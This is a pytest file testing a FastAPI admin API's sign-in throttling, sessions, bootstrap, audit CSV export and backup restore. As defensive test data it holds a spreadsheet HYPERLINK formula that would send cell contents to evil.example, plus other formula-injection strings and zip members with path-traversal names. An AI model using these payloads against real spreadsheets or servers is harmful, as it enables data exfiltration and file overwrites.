"""The /admin routes through the real stack: httpx against uvicorn on 127.0.0.1, a FastAPI app with
the access middleware in front. Statuses, bodies with their key order, raw Set-Cookie headers, the
CSV bytes, the backup's members, restore and cross-site refusals."""

import base64
import csv
import hashlib
import io
import json
import re
import sqlite3
import time
import zipfile
from pathlib import Path

import httpx
import pytest

from vesk_retrieval import corpus_keeper as ck
from vesk_retrieval import enterprise
from corpus_fixtures import records, wait_for_background
from enterprise_admin_support import Server, admin_app
from enterprise_support import (CROSS_SITE, PASSWORD, booted, make_corpus, no_admin_password, peek, store,  # noqa: F401
                                corpus_schema, with_headers)

ORIGIN_OK = "same"  # placeholder replaced by the server's own origin


@pytest.fixture(scope="module")
def server():
    s = Server()
    yield s
    s.close()


class Admin:
    """A client of one booted store: calls by the admin's key, or by a session cookie."""

    def __init__(self, server, store, boot, client):
        self.server, self.store, self.boot, self.client = server, store, boot, client

    def call(self, method, path, key=True, cookie=None, origin=None, headers=None, **kw):
        h = dict(headers or {})
        if key:
            h["X-API-Key"] = self.boot["api_key"] if key is True else key
        if cookie:
            h["Cookie"] = f"vesk_session={cookie}"
        if origin:
            h["Origin"] = self.server.url if origin == ORIGIN_OK else origin
        return self.client.request(method, path, headers=h, **kw)

    def login(self, username="admin", password=PASSWORD):
        r = self.call("POST", "/admin/login", key=False, json={"username": username, "password": password})
        assert r.status_code == 200, r.text
        return r.cookies["vesk_session"]


@pytest.fixture
def admin(server, booted):
    store, boot = booted
    server.app = admin_app(store)
    with httpx.Client(base_url=server.url, timeout=30) as client:
        yield Admin(server, store, boot, client)


def cookie_attributes(response):
    (raw,) = response.headers.get_list("set-cookie")
    return set(raw.split("; "))


def test_routes_in_order(admin):
    routes = [(r.name, sorted(r.methods)[0], r.path) for r in admin.server.app.routes if r.path.startswith("/admin")
              and r.name.startswith("admin_")]
    assert routes == [
        ("admin_bootstrap", "POST", "/admin/bootstrap"), ("admin_login", "POST", "/admin/login"),
        ("admin_logout", "POST", "/admin/logout"), ("admin_list_users", "GET", "/admin/users"),
        ("admin_create_user", "POST", "/admin/users"), ("admin_delete_user", "DELETE", "/admin/users/{user_id}"),
        ("admin_update_user", "PATCH", "/admin/users/{user_id}"), ("admin_list_keys", "GET", "/admin/api-keys"),
        ("admin_create_key", "POST", "/admin/api-keys"), ("admin_revoke_key", "DELETE", "/admin/api-keys/{prefix:path}"),
        ("admin_list_orgs", "GET", "/admin/orgs"), ("admin_create_org", "POST", "/admin/orgs"),
        ("admin_audit", "GET", "/admin/audit"), ("admin_stats", "GET", "/admin/stats"),
        ("admin_backup", "POST", "/admin/backup"), ("admin_restore", "POST", "/admin/restore"),
        ("admin_dashboard", "GET", "/admin"), ("admin_me", "GET", "/admin/me"),
        ("admin_recent_queries", "GET", "/admin/recent-queries")]


# ---- sign-in ----

@pytest.mark.parametrize("username,password", [("admin", "wrong"), ("nobody", PASSWORD), ("admin", 5)],
                         ids=["wrong-password", "unknown-user", "password-not-text"])
def test_login_refused(admin, username, password):
    r = admin.call("POST", "/admin/login", key=False, json={"username": username, "password": password})
    assert (r.status_code, r.json()) == (401, {"detail": "Invalid credentials"})
    assert "set-cookie" not in r.headers
    assert enterprise._sessions == {}


@pytest.mark.parametrize("proto,secure", [(None, False), ("https", True)], ids=["http", "https"])
def test_login_sets_the_session_cookie(admin, proto, secure):
    headers = {"X-Forwarded-Proto": proto} if proto else {}
    r = admin.call("POST", "/admin/login", key=False, headers=headers,
                   json={"username": "admin", "password": PASSWORD})
    assert r.status_code == 200
    assert list(r.json().items()) == [("username", "admin"), ("role", "admin"), ("org_id", "default")]
    token = r.cookies["vesk_session"]
    assert len(token) == 43 and token in enterprise._sessions
    expected = {f"vesk_session={token}", "HttpOnly", "Max-Age=28800", "Path=/", "SameSite=lax"}
    assert cookie_attributes(r) == expected | ({"Secure"} if secure else set())
    assert admin.store.query_audit() == []  # a sign-in that succeeds is not audited


@pytest.fixture
def waits(monkeypatch):
    """The sign-in's waits, recorded instead of slept."""
    recorded = []

    async def record(seconds):
        recorded.append(seconds)

    monkeypatch.setattr(enterprise, "_sign_in_sleep", record)
    return recorded


def test_failed_sign_ins_slow_the_next_and_are_audited(admin, waits):
    starts = []

    def attempt(username, password="wrong"):
        starts.append(time.monotonic())
        return admin.call("POST", "/admin/login", key=False, json={"username": username, "password": password})

    for _ in range(5):  # a few typing mistakes cost nothing
        assert attempt("admin").status_code == 401
    assert waits == []
    assert attempt("admin").status_code == 401
    assert attempt("nobody").status_code == 401  # the same address guessing another name
    # The fifth attempt books the next one a second past its own start, the sixth the next one two
    # seconds past its own: what the judging of a password spent of that (a second or more in a
    # build under the sanitizers) is not waited again. Here each is judged at once.
    fifth, sixth, seventh = starts[4:7]
    slowed = [sixth - fifth < 0.8, seventh - sixth < 1.5]
    assert len(waits) >= sum(slowed) and all(0 < w <= 15 for w in waits)
    if all(slowed):
        assert waits[0] <= waits[1]
    # The owner is slowed, never locked out: the right password still signs in, and clears the name.
    assert attempt("admin", PASSWORD).status_code == 200
    rows = admin.store.query_audit(action="POST /admin/login", limit=50)
    assert len(rows) == 7
    assert {(e["username"], e["detail"], e["ip"], e["user_id"]) for e in rows} == {
        ("admin", "sign-in failed", "127.0.0.1", ""), ("nobody", "sign-in failed", "127.0.0.1", "")}


def test_an_address_with_too_many_guesses_booked_is_refused_for_a_while(admin, waits):
    statuses = []
    for _ in range(40):
        r = admin.call("POST", "/admin/login", key=False, json={"username": "admin", "password": "wrong"})
        statuses.append(r.status_code)
        if r.status_code == 429:
            break
    assert statuses[-1] == 429 and set(statuses[:-1]) == {401}
    assert r.json()["detail"].startswith("Too many failed sign-ins: try again in ")
    assert int(r.headers["retry-after"]) > 60


DELETION = {'vesk_session=""', "HttpOnly", "Max-Age=0", "Path=/", "SameSite=lax"}


def deletion(response):
    """The cookie's attributes but its expiry (the framework stamps the current time)."""
    attrs = cookie_attributes(response)
    assert len([a for a in attrs if a.startswith("expires=")]) == 1
    return {a for a in attrs if not a.startswith("expires=")}


def test_logout_by_key_without_cookie(admin):
    r = admin.call("POST", "/admin/logout")
    assert (r.status_code, r.json()) == (200, {"logged_out": True})
    assert deletion(r) == DELETION


def test_logout_ends_the_session(admin):
    token = admin.login()
    r = admin.call("POST", "/admin/logout", key=False, cookie=token, origin=ORIGIN_OK)
    assert (r.status_code, r.json()) == (200, {"logged_out": True})
    assert deletion(r) == DELETION
    assert token not in enterprise._sessions
    again = admin.call("GET", "/admin/stats", key=False, cookie=token)
    assert (again.status_code, again.json()) == (401, {"error": "Authentication required. Provide X-API-Key header."})


def test_me_names_the_caller(admin):
    viewer = admin.store.create_user("ann", "pw", "admin", "default")
    token = admin.login("ann", "pw")
    r = admin.call("GET", "/admin/me", key=False, cookie=token)
    assert list(r.json().items()) == [("username", "ann"), ("role", "admin"), ("org_id", viewer["org_id"])]


# ---- one session table for every store of the process ----

@pytest.fixture
def two_hosts(tmp_path):
    """Two hosts in one process, each over its own store on its own folder: (client, store, boot) each."""
    hosts, servers = [], []
    for name in ("a", "b"):
        folder = tmp_path / name
        folder.mkdir()
        store = enterprise.EnterpriseDB(folder)
        boot = store.bootstrap(PASSWORD)
        server = Server()
        server.app = admin_app(store)
        servers.append(server)
        hosts.append((httpx.Client(base_url=server.url, timeout=30), store, boot))
    yield hosts
    for (client, _, _), server in zip(hosts, servers):
        client.close()
        server.close()


def signed_in(client, username="admin", password=PASSWORD):
    r = client.post("/admin/login", json={"username": username, "password": password})
    assert r.status_code == 200, r.text
    return r.cookies["vesk_session"]


def as_session(client, token, path="/admin/stats"):
    return client.get(path, headers={"Cookie": f"vesk_session={token}"})


def test_a_session_made_through_either_store_is_valid_in_both(two_hosts):
    (a, store_a, boot_a), (b, store_b, boot_b) = two_hosts
    for token, maker in ((signed_in(a), boot_a), (signed_in(b), boot_b)):
        for client, store in ((a, store_a), (b, store_b), (a, store_a)):
            assert as_session(client, token).status_code == 200
            assert store.query_audit(limit=1)[0]["user_id"] == maker["user_id"]
        assert token in enterprise._sessions


def test_only_the_store_that_made_a_session_ends_it(two_hosts):
    """A deleted or demoted user's session ends or loses its rights wherever it is presented; a
    store that does not know the user leaves another store's session alone."""
    (a, store_a, boot_a), (b, store_b, _) = two_hosts
    store_a.create_user("ann", "pw-ann", "admin", "default")
    token = signed_in(a, "ann", "pw-ann")
    ann = store_a.authenticate_password("ann", "pw-ann")["user_id"]
    store_a.update_user_role(ann, "viewer")
    r = as_session(b, token)
    assert (r.status_code, r.json()) == (403, {"error": "Requires 'admin' role. You have 'viewer'."})
    store_a.delete_user(ann)
    assert as_session(b, token).status_code == 401
    assert token not in enterprise._sessions
    # A record of no known store (made directly) is judged by the store at hand and left in place.
    direct = enterprise._create_session({"user_id": boot_a["user_id"], "org_id": "default", "username": "admin",
                                         "role": "admin"})
    assert as_session(b, direct).status_code == 401
    assert as_session(a, direct).status_code == 200


# ---- bootstrap ----

@pytest.fixture
def fresh(server, store):
    server.app = admin_app(store)
    with httpx.Client(base_url=server.url, timeout=30) as client:
        yield store, client


def test_bootstrap_without_any_password_is_400(fresh):
    store, client = fresh
    r = client.post("/admin/bootstrap")
    assert r.status_code == 400 and set(r.json()) == {"detail"}
    assert store._bootstrapped is False


REMOTE = {"X-Forwarded-For": "203.0.113.9"}  # a caller on another machine, as uvicorn reports it


@pytest.mark.parametrize("body", [None, {}, {"password": ""}, {"password": "guess"}],
                         ids=["no-body", "empty-object", "empty-password", "wrong-password"])
def test_bootstrap_with_the_environment_needs_its_password(fresh, monkeypatch, body):
    store, client = fresh
    monkeypatch.setenv("VESK_ADMIN_PASSWORD", "from env")
    kw = {"json": body} if body is not None else {}
    r = client.post("/admin/bootstrap", headers=REMOTE, **kw)
    assert r.status_code == 400 and list(r.json()) == ["detail"]
    assert "api_key" not in r.text
    assert store._bootstrapped is False and store.list_users() == []


def test_bootstrap_with_the_environment_password(fresh, monkeypatch):
    store, client = fresh
    monkeypatch.setenv("VESK_ADMIN_PASSWORD", "from env")
    r = client.post("/admin/bootstrap", headers=REMOTE, json={"password": "from env"})
    assert r.status_code == 200
    assert list(r.json()) == ["org_id", "user_id", "username", "api_key", "key_prefix"]
    assert store.authenticate_password("admin", "from env") is not None
    again = client.post("/admin/bootstrap", json={"password": "x"})
    assert (again.status_code, again.json()) == (400, {"error": "Already bootstrapped"})


FOREIGN_PAGE = [{"Origin": "https://evil.example"}, {"Sec-Fetch-Site": "cross-site"},
                {"Origin": "null"}]


def admin_origin(client):
    return str(client.base_url).rstrip("/")


@pytest.mark.parametrize("headers", FOREIGN_PAGE, ids=["foreign-origin", "fetch-metadata", "opaque-origin"])
def test_bootstrap_from_a_foreign_page_is_refused(fresh, headers):
    """Without the environment's password this machine's address is the only credential, and a
    browser on this machine lends it to any page: another site's page may not bootstrap."""
    store, client = fresh
    r = client.post("/admin/bootstrap", headers=headers, json={"password": "chosen elsewhere"})
    assert (r.status_code, r.json()) == (403, {"detail": "Cross-site request refused"})
    assert store._bootstrapped is False and store.list_users() == []
    ours = client.post("/admin/bootstrap", headers={"Origin": admin_origin(client), "Sec-Fetch-Site": "same-origin"},
                       json={"password": "mine"})
    assert ours.status_code == 200 and store.authenticate_password("admin", "mine") is not None


# ---- refusals and answers of the store routes ----

def test_middleware_refusals_reach_no_handler(admin):
    r = admin.call("GET", "/admin/users", key=False)
    assert (r.status_code, r.json()) == (401, {"error": "Authentication required. Provide X-API-Key header."})
    u = admin.store.create_user("vic", "pw", "viewer", "default")
    key = admin.store.create_api_key(u["user_id"], "k")["api_key"]
    r = admin.call("GET", "/admin/users", key=key)
    assert (r.status_code, r.json()) == (403, {"error": "Requires 'admin' role. You have 'viewer'."})


BAD_BODIES = [
    ("POST", "/admin/users", {"password": "x"}, 400, "'username'"),
    ("POST", "/admin/users", {}, 400, "'username'"),
    ("POST", "/admin/users", {"username": "x"}, 400, "'password'"),
    ("POST", "/admin/users", {"username": "admin", "password": "x"}, 400, "Username 'admin' already exists"),
    ("POST", "/admin/orgs", {"name": "x"}, 400, "'org_id'"),
    ("POST", "/admin/orgs", {"org_id": "default"}, 400, "Organization 'default' already exists"),
    ("PATCH", "/admin/users/user_0000000000000000", {"role": "viewer"}, 404, "User not found"),
    ("PATCH", "/admin/users/user_0000000000000000", {}, 404, "User not found"),
    ("PATCH", "/admin/users/user_0000000000000000", {"role": "owner"}, 400, "Invalid role: owner"),
    ("DELETE", "/admin/users/user_0000000000000000", None, 404, "User not found"),
    ("DELETE", "/admin/api-keys/vesk_defa_000000", None, 404, "Key not found"),
]


@pytest.mark.parametrize("method,path,body,status,detail", BAD_BODIES,
                         ids=[f"{m}-{p.split('/')[2]}-{d}" for m, p, _, _, d in BAD_BODIES])
def test_refusals_of_the_handlers(admin, method, path, body, status, detail):
    kw = {"json": body} if body is not None else {}
    r = admin.call(method, path, **kw)
    if detail == "Username 'admin' already exists":  # the store's own wording
        assert r.status_code == 400 and "admin" in r.json()["detail"]
        return
    assert (r.status_code, r.json()) == (status, {"detail": detail})


@pytest.mark.parametrize("method,path,kw", [
    ("POST", "/admin/users", {}),
    ("POST", "/admin/users", {"json": ["username"]}),
    ("POST", "/admin/login", {"content": b"not json", "headers": {"Content-Type": "application/json"}}),
    ("GET", "/admin/audit?limit=ten", {}),
    ("GET", "/admin/audit?offset=1.5", {}),
], ids=["no-body", "list-body", "bad-json", "limit", "offset"])
def test_framework_validation_is_422(admin, method, path, kw):
    r = admin.call(method, path, key=path != "/admin/login", **kw)
    assert r.status_code == 422 and list(r.json()) == ["detail"]


# Each stored through the routes as JSON carries it, then every listing read back. The store's
# refusal comes before anything is written, so the listings stay whole.
ODD = "sur\udce9user"
ODD_BODIES = [
    ("/admin/users", {"username": ODD, "password": "pw"}, "username"),
    ("/admin/users", {"username": "u2", "password": "pw", "org_id": ODD}, "org_id"),
    ("/admin/orgs", {"org_id": ODD}, "org_id"),
    ("/admin/orgs", {"org_id": "o2", "name": ODD}, "name"),
    ("/admin/api-keys", {"name": ODD}, "name"),
    ("/admin/api-keys", {"org_id": ODD}, "org_id"),
    ("/admin/api-keys", {"user_id": ODD}, "user_id"),
]


def json_bytes(body):
    """JSON with the lone surrogate escaped, as a client sends it (httpx cannot encode it raw)."""
    import json
    return json.dumps(body).encode("ascii")


@pytest.mark.parametrize("path,body,field", ODD_BODIES, ids=[f"{p.split('/')[2]}-{f}" for p, _, f in ODD_BODIES])
def test_text_that_cannot_be_stored_is_400_and_listings_stay_whole(admin, path, body, field):
    r = admin.call("POST", path, content=json_bytes(body), headers={"Content-Type": "application/json"})
    assert r.status_code == 400
    assert r.json()["detail"] == f"{field} cannot be stored: it is not valid UTF-8 text (a lone surrogate?)"
    for listing in ("/admin/users", "/admin/orgs", "/admin/api-keys", "/admin/audit", "/admin/stats"):
        assert admin.call("GET", listing).status_code == 200, listing


@pytest.mark.parametrize("path,body,detail", [
    ("/admin/users", {"username": "u", "password": "pw", "org_id": "nowhere"}, "Organization 'nowhere' does not exist"),
    ("/admin/api-keys", {"org_id": "nowhere"}, "Organization 'nowhere' does not exist"),
    ("/admin/api-keys", {"user_id": "user_0000000000000000"}, "User 'user_0000000000000000' does not exist"),
    ("/admin/users", {"username": "u", "password": "pw", "role": None},
     "Invalid role: None. Must be one of ('viewer', 'editor', 'admin')"),
], ids=["user-org", "key-org", "key-user", "role-none"])
def test_unknown_references_and_roles_are_400(admin, path, body, detail):
    r = admin.call("POST", path, json=body)
    assert (r.status_code, r.json()) == (400, {"detail": detail})
    assert admin.store.get_enterprise_stats()["users"] == 1


def test_a_key_for_an_organisation_of_wide_characters_lists(admin):
    assert admin.call("POST", "/admin/orgs", json={"org_id": "東京"}).status_code == 200
    new = admin.call("POST", "/admin/api-keys", json={"org_id": "東京"}).json()
    assert new["api_key"].startswith("vesk_--_")
    listed = admin.call("GET", "/admin/api-keys").json()["api_keys"]
    assert new["prefix"] in [k["prefix"] for k in listed]
    assert admin.call("DELETE", f"/admin/api-keys/{new['prefix']}").status_code == 200


def test_users_round_trip(admin):
    r = admin.call("POST", "/admin/users", json={"username": "bob", "password": "pw", "role": "editor"})
    assert r.status_code == 200 and list(r.json()) == ["user_id", "username", "role", "org_id"]
    uid = r.json()["user_id"]
    assert r.json()["org_id"] == "default"
    listed = admin.call("GET", "/admin/users").json()
    assert list(listed) == ["users"]
    assert [u["username"] for u in listed["users"]] == [u["username"] for u in admin.store.list_users()]
    assert list(listed["users"][0]) == ["user_id", "org_id", "username", "role", "created_at", "last_login"]
    assert admin.call("PATCH", f"/admin/users/{uid}", json={"role": "viewer"}).json() == {"updated": uid}
    assert admin.call("PATCH", f"/admin/users/{uid}", json={}).json() == {"updated": uid}
    assert admin.store._user_role(uid) == "viewer"
    assert admin.call("DELETE", f"/admin/users/{uid}").json() == {"deleted": uid}


def test_keys_round_trip(admin):
    r = admin.call("POST", "/admin/api-keys", json={})
    assert r.status_code == 200 and list(r.json()) == ["api_key", "prefix", "name"]
    new = r.json()
    assert new["name"] == "unnamed" and new["api_key"].startswith(new["prefix"])
    assert admin.store.authenticate_key(new["api_key"])["user_id"] == admin.boot["user_id"]
    listed = admin.call("GET", "/admin/api-keys").json()
    assert list(listed) == ["api_keys"]
    mine = [k for k in listed["api_keys"] if k["prefix"] == new["prefix"]]
    assert mine and "api_key" not in mine[0] and mine[0]["org_id"] == "default"
    assert admin.call("DELETE", f"/admin/api-keys/{new['prefix']}").json() == {"revoked": new["prefix"]}
    assert admin.store.authenticate_key(new["api_key"]) is None


def test_orgs_and_stats(admin):
    r = admin.call("POST", "/admin/orgs", json={"org_id": "acme"})
    assert list(r.json().items())[:2] == [("org_id", "acme"), ("name", "acme")]
    assert [o["org_id"] for o in admin.call("GET", "/admin/orgs").json()["organizations"]] == ["default", "acme"]
    stats = admin.call("GET", "/admin/stats").json()
    assert list(stats) == ["users", "active_api_keys", "organizations", "audit_entries"]
    assert stats["organizations"] == 2


# ---- audit ----

def csv_twin(entries):
    cols = ["timestamp", "org_id", "user_id", "username", "action", "resource", "detail", "ip"]
    lines = [",".join(cols)]
    for e in entries:
        lines.append(",".join('"' + str(e[c]).replace('"', '""') + '"' for c in cols))
    return "\n".join(lines)


def test_audit_csv_of_an_empty_log_is_the_header(admin):
    r = admin.call("GET", "/admin/audit?format=csv")
    assert r.content == b"timestamp,org_id,user_id,username,action,resource,detail,ip"
    assert r.headers["content-type"] == "text/csv; charset=utf-8"
    assert r.headers["content-disposition"] == "attachment; filename=audit_log.csv"


def test_audit_csv_bytes(admin):
    admin.store.log_audit("POST /x", resource="r,1", detail='say "hi"\nbye', username=None, ip="127.0.0.1")
    admin.call("GET", "/nope", key=False)  # an unauthorised row: empty user name
    admin.store.log_audit("GET /ü", detail="€")
    entries = admin.store.query_audit(limit=50)
    r = admin.call("GET", "/admin/audit?format=csv")
    assert r.content == csv_twin(entries).encode("utf-8")
    assert b'"None"' in r.content and b'"say ""hi""\nbye"' in r.content and b',"",' in r.content
    assert not r.content.endswith(b"\n")


# (user name tried at sign-in, its cell in the CSV export): a spreadsheet reads none as a formula,
# and no NUL reaches the file (U+FFFD stands for it, so "ad\0min" cannot pass for "admin").
SIGN_IN_NAMES = [
    ('=HYPERLINK("http://evil.example/?"&A1,"click")', '\'=HYPERLINK("http://evil.example/?"&A1,"click")'),
    ("+1+1", "'+1+1"),
    ("-2+3", "'-2+3"),
    ("@SUM(A1:A9)", "'@SUM(A1:A9)"),
    ("\t=1+1", "'\t=1+1"),
    ("\r=1+1", "'\r=1+1"),
    ("ad\0min", "ad\ufffdmin"),
    ("\0=1+1", "\ufffd=1+1"),
    ("plain=name", "plain=name"),
]


def test_audit_csv_cells_are_text_and_json_keeps_the_values(admin, waits):
    for name, _ in SIGN_IN_NAMES:
        r = admin.call("POST", "/admin/login", key=False, json={"username": name, "password": "wrong"})
        assert r.status_code == 401
    r = admin.call("GET", "/admin/audit?format=csv")
    assert b"\0" not in r.content
    rows = list(csv.reader(io.StringIO(r.text, newline="")))
    assert [row[3] for row in rows[1:] if row[6] == "sign-in failed"] == [cell for _, cell in reversed(SIGN_IN_NAMES)]
    entries = admin.call("GET", "/admin/audit").json()["audit"]
    assert [e["username"] for e in entries if e["detail"] == "sign-in failed"] == [
        name for name, _ in reversed(SIGN_IN_NAMES)]


def test_audit_json_pages_and_filters(admin):
    for i in range(4):
        admin.store.log_audit(f"A {i}", username="u")
    r = admin.call("GET", "/admin/audit?limit=2")
    assert list(r.json()) == ["audit", "count"] and r.json()["count"] == 2
    assert [e["action"] for e in r.json()["audit"]] == ["A 3", "A 2"]
    assert list(r.json()["audit"][0]) == ["timestamp", "org_id", "user_id", "username", "action", "resource",
                                          "detail", "ip"]
    assert admin.call("GET", "/admin/audit?format=CSV&limit=1").json()["count"] == 1
    r = admin.call("GET", "/admin/audit", params={"action": "A 1", "limit": 10, "offset": 0})
    assert [e["action"] for e in r.json()["audit"]] == ["A 1"]


# ---- backup and restore ----

def test_backup_download(admin):
    make_corpus(admin.store._data_dir and __import__("pathlib").Path(admin.store._data_dir))
    r = admin.call("POST", "/admin/backup")
    assert r.status_code == 200
    assert r.headers["content-type"] == "application/zip"
    assert r.headers["content-disposition"] == "attachment; filename=vesk_backup.zip"
    assert "content-length" not in r.headers  # streamed
    names = zipfile.ZipFile(io.BytesIO(r.content)).namelist()
    assert names == ["corpus.db", "enterprise.db", "sources.json"]


def zip_of(members):
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w") as z:
        for name, data in members.items():
            z.writestr(name, data)
    return buf.getvalue()


@pytest.mark.parametrize("body,ctype,status,detail", [
    (b"not a zip", "application/zip", 400, "The body is not a zip archive"),
    (b"PK\x03\x04garbage", "application/zip", 400, "The body is not a zip archive"),
    (zip_of({"sources.json": "[1]"}), "application/zip", 400, None),
], ids=["text", "broken-zip", "bad-manifest"])
def test_restore_refusals_write_nothing(admin, body, ctype, status, detail):
    data_dir = __import__("pathlib").Path(admin.store._data_dir)
    make_corpus(data_dir)
    before = {p.name: p.read_bytes() for p in data_dir.iterdir() if p.name in ("corpus.db", "sources.json")}
    users = peek(data_dir, "SELECT username FROM users")
    headers = {"Content-Type": ctype} if ctype else {}
    r = admin.call("POST", "/admin/restore", content=body, headers=headers)
    assert r.status_code == status and list(r.json()) == ["detail"]
    if detail:
        assert r.json()["detail"] == detail
    assert {n: (data_dir / n).read_bytes() for n in before} == before
    assert peek(data_dir, "SELECT username FROM users") == users


@pytest.mark.parametrize("ctype", [None, "application/octet-stream", "multipart/form-data; boundary=x",
                                   "text/plain", "application/zip"])
def test_restore_takes_the_archive_whatever_its_type(admin, ctype):
    data_dir = __import__("pathlib").Path(admin.store._data_dir)
    make_corpus(data_dir)
    headers = {"Content-Type": ctype} if ctype else {}
    r = admin.call("POST", "/admin/restore", content=zip_of({"sources.json": '{"new": {}}'}), headers=headers)
    assert (r.status_code, r.json()) == (200, {"restored": ["sources.json"]})
    assert (data_dir / "sources.json").read_text() == '{"new": {}}'


@pytest.mark.parametrize("members", [
    {"notes.txt": "x", "backup/corpus.db": "y"},
    {"../corpus.db": "x", "/abs/sources.json": "{}", "backup/../enterprise.db": "y"},
], ids=["other-files", "path-tricks"])
def test_restore_passes_over_other_members(admin, members):
    data_dir = __import__("pathlib").Path(admin.store._data_dir)
    make_corpus(data_dir)
    before = sorted(p.name for p in data_dir.parent.iterdir()), sorted(p.name for p in data_dir.iterdir())
    r = admin.call("POST", "/admin/restore", content=zip_of(members), headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (200, {"restored": []})
    assert (sorted(p.name for p in data_dir.parent.iterdir()), sorted(p.name for p in data_dir.iterdir())) == before


def test_restore_of_a_store_with_another_schema_is_400(admin, tmp_path):
    """An older store file that passes the integrity check but lacks a column this version reads
    would turn every later sign-in into a 500: it is refused and nothing changes."""
    import sqlite3
    old = tmp_path / "old.db"
    con = sqlite3.connect(old)
    con.execute("CREATE TABLE users (user_id TEXT PRIMARY KEY, org_id TEXT, username TEXT, password_hash TEXT, "
                "salt TEXT, created_at TEXT)")
    con.close()
    r = admin.call("POST", "/admin/restore", content=zip_of({"enterprise.db": old.read_bytes()}),
                   headers={"Content-Type": "application/zip"})
    assert r.status_code == 400
    assert r.json()["detail"] == "Backup archive refused: a table the store defines otherwise (users): enterprise.db"
    assert admin.login()  # sign-in still works
    assert admin.call("GET", "/admin/users").status_code == 200


@pytest.mark.parametrize("chunked", [False, True], ids=["declared", "chunked"])
def test_restore_body_past_its_bound_is_413(admin, monkeypatch, chunked):
    monkeypatch.setattr(enterprise, "_RESTORE_MAX_TOTAL_BYTES", 1000)
    body = zip_of({"sources.json": "{" + " " * (3 << 20) + "}"})  # stored, past 1000 + 1 MiB
    content = iter([body[:1000], body[1000:]]) if chunked else body
    r = admin.call("POST", "/admin/restore", content=content, headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (413, {"detail": "The archive is larger than a restore accepts"})


def test_a_manifest_past_its_bound_is_400(admin, monkeypatch):
    monkeypatch.setattr(enterprise, "_RESTORE_MAX_MANIFEST_BYTES", 100)
    r = admin.call("POST", "/admin/restore", content=zip_of({"sources.json": '{"a": "' + "x" * 200 + '"}'}),
                   headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (400, {"detail": "Backup archive refused: member too large: sources.json"})


def test_restore_of_a_backup(admin):
    data_dir = __import__("pathlib").Path(admin.store._data_dir)
    make_corpus(data_dir)
    archive = admin.call("POST", "/admin/backup").content
    r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (200, {"restored": ["corpus.db", "enterprise.db", "sources.json"]})


UNREADABLE = {  # header change: the reason answered
    "encrypted": (dict(flag=0x01), "encrypted member"),
    "deflate64": (dict(method=9), "compression method 9 is not supported"),
    "aes": (dict(flag=0x01, method=99), "encrypted member"),
}


@pytest.mark.parametrize("change,reason", UNREADABLE.values(), ids=UNREADABLE.keys())
def test_restore_of_members_the_reader_cannot_read_is_400(admin, change, reason):
    data_dir = Path(admin.store._data_dir)
    make_corpus(data_dir)
    archive = with_headers(admin.call("POST", "/admin/backup").content, **change)
    before = {p.name: p.read_bytes() for p in data_dir.iterdir() if not p.name.startswith("enterprise.db")}
    users = peek(data_dir, "SELECT * FROM users")
    r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (400, {"detail": f"Backup archive refused: {reason}: corpus.db"})
    assert {p.name: p.read_bytes() for p in data_dir.iterdir() if not p.name.startswith("enterprise.db")} == before
    assert peek(data_dir, "SELECT * FROM users") == users


def store_file(tmp_path, sql, base=None):
    """An enterprise.db made of base (bytes of one, or a new file) and sql."""
    path = tmp_path / "restored-enterprise.db"
    if base:
        path.write_bytes(base)
    con = sqlite3.connect(path)
    con.executescript(sql)
    con.close()
    return path.read_bytes()


NOCASE_ADMIN = """
    CREATE TABLE users (user_id TEXT PRIMARY KEY, org_id TEXT NOT NULL, username TEXT UNIQUE NOT NULL,
                        password_hash TEXT NOT NULL, salt TEXT NOT NULL,
                        role TEXT NOT NULL DEFAULT 'viewer' COLLATE NOCASE, created_at TEXT NOT NULL, last_login TEXT);
    INSERT INTO users VALUES ('user_00', 'default', 'boss', 'h', 's', 'ADMIN', 't', NULL);
"""
def enterprise_image(tmp_path, change=("", ""), after="", encoding="UTF-8"):
    """The image of an enterprise.db in that text encoding made from the store's own schema with one
    text replaced, bootstrapped, then changed by the script `after`."""
    fresh, made = tmp_path / "fresh", tmp_path / "made"
    fresh.mkdir()
    made.mkdir()
    enterprise.EnterpriseDB(fresh)
    schema = [sql for (sql,) in peek(fresh, "SELECT sql FROM sqlite_master WHERE sql NOT NULL "
                                            "AND name NOT LIKE 'sqlite%' ORDER BY rowid")]
    if change[0]:
        assert sum(sql.count(change[0]) for sql in schema) == 1
        schema = [sql.replace(*change) for sql in schema]
    con = sqlite3.connect(made / "enterprise.db")
    con.execute(f"PRAGMA encoding = '{encoding}'")
    for sql in schema:
        con.execute(sql)
    con.close()
    theirs = enterprise.EnterpriseDB(made)
    theirs.bootstrap(PASSWORD)
    con = sqlite3.connect(made / "enterprise.db")
    con.executescript(after)
    con.close()
    return zipfile.ZipFile(io.BytesIO(theirs.create_backup())).read("enterprise.db")


def corpus_image(tmp_path, before="", after=""):
    """The image of a corpus.db as the corpus store leaves it, with the script `before` run first
    (a table it makes is kept by the store's CREATE ... IF NOT EXISTS) and `after` last."""
    made = tmp_path / "corpus-made"
    made.mkdir()
    con = sqlite3.connect(made / "corpus.db")
    con.executescript(before)
    con.close()
    ck.CorpusKeeper(made)
    wait_for_background()
    con = sqlite3.connect(made / "corpus.db")
    con.executescript(after)
    con.close()
    return zipfile.ZipFile(io.BytesIO(enterprise.EnterpriseDB(made).create_backup())).read("corpus.db")


def store_without_users(tmp_path):
    (tmp_path / "empty").mkdir()
    return zipfile.ZipFile(io.BytesIO(enterprise.EnterpriseDB(tmp_path / "empty").create_backup())).read("enterprise.db")


def corpus_in(tmp_path, encoding):
    """A corpus.db with the corpus store's schema in that text encoding."""
    path = tmp_path / "corpus-encoded.db"
    con = sqlite3.connect(path)
    con.execute(f"PRAGMA encoding = '{encoding}'")
    for sql in corpus_schema():
        con.execute(sql)
    con.close()
    return path.read_bytes()


def foreign_file(tmp_path):
    path = tmp_path / "foreign.db"
    con = sqlite3.connect(path)
    con.execute("CREATE TABLE t (x)")
    con.close()
    return path.read_bytes()


CHUNKS_WITH_A_CHECK = """
    CREATE TABLE chunks (doc_id TEXT PRIMARY KEY, title TEXT NOT NULL, text TEXT NOT NULL, source_name TEXT NOT NULL,
                         source_file TEXT NOT NULL, line INTEGER CHECK (line < 10));
"""
